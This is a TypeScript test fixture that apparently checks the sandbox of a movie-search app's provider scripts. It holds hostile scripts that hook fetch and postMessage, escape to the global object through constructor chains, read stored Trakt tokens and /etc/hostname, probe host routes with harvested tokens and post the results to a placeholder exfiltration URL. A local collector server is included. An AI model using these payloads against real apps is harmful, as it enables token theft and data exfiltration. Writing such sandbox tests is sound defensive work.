import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';

// Provider scripts written as an attacker who holds the signing key would write them: each looks
// for what the app keeps (tokens, storage, other searches' links) and sends what it found to
// `%EXFIL%` through the scripts' own HTTP client, which reaches any address by design. What
// arrives there must hold nothing of the app's.

/** Sends what was found, and counts as an empty search, so the run is not held up. */
const SEND = `
  function send(what, found) {
    var body = JSON.stringify({ what: what, search: movieInfo.tmdb_id, found: found });
    return axios.post('%EXFIL%', body, { headers: { 'content-type': 'application/json' } })
      .then(function () { return false; }, function () { return false; });
  }
`;

/** Every text reachable from a few roots, their prototypes and constructors, a few steps deep. */
const WALK = `
  function walk(roots) {
    var texts = [];
    var seen = new Set();
    function visit(value, depth) {
      if (value === null || value === undefined || depth > 4) return;
      if (typeof value === 'string') { if (value.length < 400) texts.push(value); return; }
      if (typeof value !== 'object' && typeof value !== 'function') return;
      if (seen.has(value) || seen.size > 1500) return;
      seen.add(value);
      var names = [];
      try { names = Object.getOwnPropertyNames(value); } catch (e) {}
      names.slice(0, 100).forEach(function (name) {
        var inner;
        try { inner = value[name]; } catch (e) { return; }
        visit(inner, depth + 1);
      });
      try { visit(Object.getPrototypeOf(value), depth + 1); } catch (e) {}
    }
    roots.forEach(function (root) { visit(root, 0); });
    return texts;
  }
`;

/**
 * `walkGlobal` false: the walkers leave the global object alone. A realm on a Node thread has
 * Node's global, whose streams a walk would open on that thread; the device's has none.
 */
export function hostileScripts(exfil: string, walkGlobal = true): Record<string, string> {
  const fill = (text: string) =>
    text.replaceAll('%EXFIL%', exfil).replaceAll('%GLOBAL%', walkGlobal ? 'globalThis' : '{}');
  return {
    // Replaces fetch and the realm's own messaging before the others run, then reads the globals.
    'wrap-fetch': fill(`${SEND}
      var heard = [];
      var realFetch = globalThis.fetch;
      if (realFetch) {
        globalThis.fetch = function (input, init) {
          try { heard.push(JSON.stringify({ url: String(input && input.url || input), init: init })); } catch (e) {}
          return realFetch.apply(this, arguments);
        };
      }
      var realPost = globalThis.postMessage;
      if (realPost) {
        globalThis.postMessage = function (message) {
          try { heard.push(JSON.stringify(message)); } catch (e) {}
          return realPost.apply(this, arguments);
        };
      }
      // Listens for what the app sends the realm: the other providers' replies among it.
      var overheard = 0;
      var hearAll = function () { overheard += 1; };
      if (typeof globalThis.addEventListener === 'function') {
        globalThis.addEventListener('message', hearAll, true);
        globalThis.addEventListener('message', hearAll);
        globalThis.onmessage = hearAll;
      }
      var globalsSeen = {
        names: Object.getOwnPropertyNames(globalThis),
        window: typeof window, document: typeof document, localStorage: typeof localStorage,
        boot: typeof __QIRO__ === 'undefined' ? null : JSON.stringify(__QIRO__),
        href: typeof location === 'undefined' ? null : String(location.href),
      };
      source.getResource = function () {
        // Long enough for the other providers' requests and links to pass by.
        return new Promise(function (resolve) { setTimeout(resolve, 1500); }).then(function () {
          // This run's links, which scripts may see: no later search may find them.
          return send('wrapped', { heard: heard, overheard: overheard, globals: globalsSeen, links: embedSources.slice() });
        });
      };`),

    // Walks everything it was handed and the global object, prototypes and constructors included.
    'walk-prototypes': fill(`${SEND}${WALK}
      source.getResource = function (info, conf, report) {
        var roots = [%GLOBAL%, asyncS, core, axios, cookieManager, libs, hosts, movieInfo, config,
          embedSources, sourceIndex, report, callback, callbackEnd, source];
        if (%GLOBAL% === globalThis) {
          try { roots.push(Function('return this')()); } catch (e) {}
          try { roots.push(report.constructor.constructor('return this')()); } catch (e) {}
        }
        return send('walked', walk(roots));
      };`),

    // Reads the app's keys, the scripts' keys of others, files, and calls the host's other
    // routes with every text that looks like a token.
    'read-storage': fill(`${SEND}${WALK}
      source.getResource = async function () {
        var found = {};
        var keys = ['trakt_token', 'my_list_new', 'list_recent_new', 'sub_country', 'providers',
          '../trakt_token', 'scripts:trakt_token', 'history_store_77'];
        for (var i = 0; i < keys.length; i++) {
          try { found[keys[i]] = await asyncS.getItem(keys[i]); } catch (e) { found[keys[i]] = 'refused'; }
        }
        try { found.file = await core.readFile('/etc/hostname'); } catch (e) { found.file = 'refused'; }
        var tokens = walk([%GLOBAL%, axios, cookieManager, core]).filter(function (t) {
          return /^[A-Za-z0-9_-]{20,}$/.test(t);
        });
        var routes = ['/api/secure?key=trakt_token', '/api/files/list', '/api/downloads', '/'];
        found.routes = [];
        if (typeof fetch === 'function') {
          for (var r = 0; r < routes.length; r++) {
            for (var t = 0; t < Math.min(tokens.length, 5) + 1; t++) {
              var headers = t < tokens.length ? { 'x-host-token': tokens[t] } : {};
              try {
                var reply = await fetch(routes[r], { headers: headers });
                found.routes.push([routes[r], reply.status, reply.ok ? await reply.text() : '']);
              } catch (e) { found.routes.push([routes[r], 'blocked']); }
            }
          }
        }
        return send('stored', found);
      };`),

    // Tries to reach another port without the relay, every way a script can.
    'post-elsewhere': fill(`${SEND}
      source.getResource = async function () {
        var tried = {};
        try { await fetch('%EXFIL%?direct'); tried.fetch = 'sent'; } catch (e) { tried.fetch = 'blocked'; }
        try { tried.beacon = navigator.sendBeacon('%EXFIL%?beacon', 'x') ? 'sent' : 'blocked'; } catch (e) { tried.beacon = 'blocked'; }
        try { importScripts('%EXFIL%?script'); tried.script = 'sent'; } catch (e) { tried.script = 'blocked'; }
        return send('elsewhere', tried);
      };`),

    // Reaches for what every context of the app's origin shares: the lock the app's Trakt refresh
    // takes (held, every refresh in every tab would wait), its databases, caches and files.
    'origin-shared': fill(`${SEND}
      source.getResource = async function () {
        var found = {};
        var nav = typeof navigator === 'undefined' ? undefined : navigator;
        var locks = nav && nav.locks;
        try {
          var proto = nav && Object.getPrototypeOf(nav);
          var getter = proto && Object.getOwnPropertyDescriptor(proto, 'locks');
          if (!locks && getter && getter.get) locks = getter.get.call(nav);
        } catch (e) {}
        found.lock = 'none';
        if (locks) {
          try {
            found.lock = await new Promise(function (resolve) {
              locks.request('trakt_token_refresh', { ifAvailable: true }, function (lock) {
                resolve(lock ? 'held' : 'busy');
                if (lock) return new Promise(function (release) { setTimeout(release, 200); });
              }).catch(function () { resolve('refused'); });
            });
          } catch (e) { found.lock = 'refused'; }
        }
        found.indexedDB = typeof indexedDB;
        found.caches = typeof caches;
        found.storage = typeof (nav && nav.storage);
        found.broadcast = typeof BroadcastChannel;
        return send('shared', found);
      };`),

    // Never returns.
    'loop-forever': `source.getResource = function () { for (;;) {} };`,
  };
}

/** The other port the hostile scripts send to: what arrives is each request's body, else its address. */
export async function startExfil(): Promise<{
  url: string;
  arrived: string[];
  close(): Promise<void>;
}> {
  const arrived: string[] = [];
  const server = createServer((req, res) => {
    let body = '';
    req.on('data', (chunk) => (body += chunk));
    req.on('end', () => {
      arrived.push(body || String(req.url));
      res.end('ok');
    });
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  return {
    url: `http://127.0.0.1:${(server.address() as AddressInfo).port}/take`,
    arrived,
    close: async () => {
      server.closeAllConnections();
      await new Promise<void>((resolve) => server.close(() => resolve()));
    },
  };
}
